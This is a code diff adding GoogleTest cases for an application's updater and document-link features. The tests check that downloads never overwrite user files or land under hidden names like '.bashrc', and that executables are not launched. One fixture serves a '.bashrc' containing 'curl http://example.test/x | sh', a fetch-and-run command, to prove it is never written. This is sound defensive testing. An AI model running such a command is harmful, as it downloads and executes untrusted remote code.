@@ -487,6 +487,62 @@ TEST_F(DownloadTest, StopFailsTheDownloadAndASecondOneSucceeds) {
     EXPECT_EQ(fs::file_size(folder / "setup.run"), big.size());
 }
 
+TEST_F(DownloadTest, ADownloadNeverTakesTheNameOfAFileInTheFolder) {
+    if (auto why = HttpServer::Unavailable(); !why.empty()) GTEST_SKIP() << why;
+    Start();
+    Serve("");
+    const std::string installer = NoiseBytes(20'000, 9);
+    http->Put("setup.run", installer);
+    http->Put(".bashrc", "curl http://example.test/x | sh\n");
+    struct Case {
+        const char* what;
+        std::string file;      // the version file's File( value
+        std::string existing;  // a file of the user's in the folder
+        std::string saved;     // where the installer lands; empty: nowhere
+        std::vector<std::string> boxes;
+    };
+    const Case cases[] = {
+        {"a file of that name is kept", "setup.run", "setup.run", "setup (1).run", {}},
+        {"a hidden name is refused", ".bashrc", ".bashrc", "", {"Download Failed!"}},
+        {"a hidden name is refused where nothing is yet", "%2Ebashrc", "", "", {"Download Failed!"}},
+    };
+    int n = 0;
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        const fs::path home = f.home.root() / ("home" + std::to_string(++n));
+        fs::create_directories(home);
+        if (!c.existing.empty()) WriteFile(home / c.existing, "the user's own " + c.existing + "\n");
+        f.windows.boxes.clear();
+        f.windows.answers.push_back(engine::IDNO);
+        DownloadDialogState state{"3.90", http->Url(c.file)};
+        CDownloadDialog dialog(*f.app, state);
+        WhenModal(&steps, "CDownloadDialog", [&](QDialog* d) {
+            ControlOf<QLineEdit>(d, IDC_DOWNLOAD_FOLDER)->setText(QString::fromStdString(home.string()));
+            Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_OK));
+            EXPECT_EVENTUALLY(!f.windows.boxes.empty());
+            Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_CANCEL));
+        });
+        dialog.DoModal();
+        f.windows.answers.clear();
+        std::vector<std::string> boxes = c.boxes;
+        if (!c.saved.empty())
+            boxes.push_back("Download Successful. The new version was saved as \"" +
+                            (home / c.saved).string() +
+                            "\".\nNote: The Pellary application will terminate if you click YES.");
+        EXPECT_EQ(f.BoxTexts(), boxes);
+        if (!c.existing.empty()) {
+            EXPECT_TRUE(ReadFile(home / c.existing) == "the user's own " + c.existing + "\n")
+                << "left as it was";
+        }
+        if (!c.saved.empty()) {
+            EXPECT_TRUE(ReadFile(home / c.saved) == installer);
+        }
+        size_t files = 0;
+        for (const auto& entry : fs::directory_iterator(home)) files += entry.is_regular_file();
+        EXPECT_EQ(files, size_t{!c.existing.empty()} + size_t{!c.saved.empty()}) << "nothing else written";
+    }
+}
+
 TEST_F(DownloadTest, CancelWhileTheCheckRunsLeavesNothingBehind) {
     if (auto why = HttpServer::Unavailable(); !why.empty()) GTEST_SKIP() << why;
     Start();
@@ -589,6 +645,72 @@ TEST_F(StagingDownloadDocLinkTest, ALinkFromTheClipboardShowsTheFileAndTransferR
     EXPECT_TRUE(ReadFile(copy / "report.bin") == bytes)
         << "retrieved byte for byte " << found << f.app->current_folder;
     EXPECT_TRUE(f.app->DragServerFiles().empty()) << "the main window's selection is as it was";
+}
+
+TEST_F(StagingDownloadDocLinkTest, OpenSaysWhereTheFileWasSavedWhenTheDesktopDoesNotOpenIt) {
+    const fs::path source = f.home.root() / "linked";
+    fs::create_directories(source);
+    Start();
+    const std::string pe = std::string("MZ\x90\0\x03\0\0\0", 8) + std::string(200, '\0');
+    WriteFile(source / "notes.qqz", "a file of a kind nothing here opens\n");
+    WriteFile(source / "setup.exe", pe);
+    f.app->SetCurrentSelection("Documents");
+    ShowLocal(source);
+    ASSERT_TRUE(LocalFiles()->SelectNames({"notes.qqz", "setup.exe"}));
+    WhenModal(&steps, "CMultiplePutDialog", [&](QDialog* w) {
+        auto* d = static_cast<CMultiplePutDialog*>(w);
+        Click(static_cast<QAbstractButton*>(d->Control(IDC_PUT_KEEP_OPEN)));
+        AnswerPassPhrase(&steps);
+        QTest::mouseClick(static_cast<QPushButton*>(d->Control(IDC_PUT_TRANSFER)), Qt::LeftButton);
+        EXPECT_EQ(d->batch_return_code(), 0);
+        Click(static_cast<QPushButton*>(d->Control(IDC_PUT_CANCEL)));
+    });
+    LocalFiles()->OnCommand(cmd::kToArchive);
+
+    struct Case {
+        const char* name;
+        bool desktop_opens;  // whether the desktop has a program for files of its kind
+        std::string why;
+    };
+    const Case cases[] = {
+        {"notes.qqz", false, "There is no program to open \"notes.qqz\"."},
+        {"setup.exe", true, "\"setup.exe\" is a program and is not started from here."},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        ASSERT_TRUE(f.app->BeginBusy(false));
+        const std::string link = f.app->GetDocLink(c.name, nullptr);
+        f.app->EndBusy();
+        ASSERT_FALSE(link.empty());
+        QGuiApplication::clipboard()->setText(QString::fromStdString(link));
+        desktop.requests.clear();
+        desktop.answer = c.desktop_opens;
+        f.windows.boxes.clear();
+        bool closed = false;
+        WhenModal(&steps, "CDoclinkDialog", [&](QDialog* d) {
+            Click(ControlOf<QPushButton>(d, IDC_DOCLINK_OPEN));
+            closed = !d->isVisible();
+        });
+        f.frame()->RefreshCommandStates();
+        f.frame()->action(cmd::kDocLinkFromClipboard)->trigger();
+        EXPECT_TRUE(closed);
+        // The file was retrieved, its folder asked for, and a box says where the file lies.
+        ASSERT_FALSE(desktop.requests.empty());
+        std::string path = desktop.requests.front();
+        if (!c.desktop_opens) {
+            ASSERT_TRUE(path.starts_with("file:")) << path;
+            path = path.substr(5);
+        } else {
+            ASSERT_TRUE(path.starts_with("folder:")) << path;
+            path = path.substr(7) + "/" + c.name;
+        }
+        EXPECT_EQ(fs::path(path).filename(), c.name);
+        EXPECT_EQ(ReadFile(path), ReadFile(source / c.name)) << "retrieved whole";
+        EXPECT_EQ(desktop.requests.back(), "folder:" + fs::path(path).parent_path().string());
+        EXPECT_EQ(f.BoxTexts(),
+                  std::vector<std::string>{c.why + "\nThe file was saved as \"" + path + "\"."});
+    }
+    desktop.answer = true;
 }
 
 TEST_F(StagingDownloadDocLinkTest, AnEmptyOrUnknownLinkOffersNothing) {
